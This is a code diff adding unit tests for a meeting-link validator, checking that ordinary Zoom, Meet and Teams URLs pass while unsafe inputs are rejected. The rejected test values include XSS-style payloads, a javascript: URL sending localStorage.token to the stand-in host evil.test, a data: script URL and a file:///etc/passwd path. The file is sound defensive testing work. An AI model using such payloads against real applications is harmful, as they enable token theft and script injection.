@@ -6,6 +6,7 @@ import {
   addableParticipants,
   botTexts,
   isAwaitingTranscript,
+  openableMeetingLink,
   shareContent,
   transcriptContent,
 } from './detailLogic';
@@ -150,5 +151,24 @@ describe('sharing and facts', () => {
   it('offers only participants not in the meeting', () => {
     const all = [1, 2, 3].map((id) => ({ id, name: `P${id}`, role_title: '', has_voice_print: false }));
     expect(addableParticipants(all, { participants: [2] }).map((p) => p.id)).toEqual([1, 3]);
+  });
+});
+
+describe('meeting links the system may open', () => {
+  it.each([
+    ['https://zoom.us/j/81234567890', 'https://zoom.us/j/81234567890'],
+    ['  HTTP://meet.google.com/abc-defg-hij ', 'HTTP://meet.google.com/abc-defg-hij'],
+    ['https://teams.microsoft.com/l/meetup-join/19%3ameeting?context=1#x', 'https://teams.microsoft.com/l/meetup-join/19%3ameeting?context=1#x'],
+    ['javascript:fetch("//evil.test/?"+localStorage.token)', null],
+    ['JavaScript://%0aalert(1)', null],
+    ['data:text/html,<script>alert(1)</script>', null],
+    ['file:///etc/passwd', null],
+    ['zoommtg://zoom.us/join?confno=1', null],
+    ['//zoom.us/j/1', null],
+    ['https://', null],
+    ['https://zoom.us/j/1 javascript:alert(1)', null],
+    ['', null],
+  ])('%j opens as %j', (url, expected) => {
+    expect(openableMeetingLink(url)).toBe(expected);
   });
 });
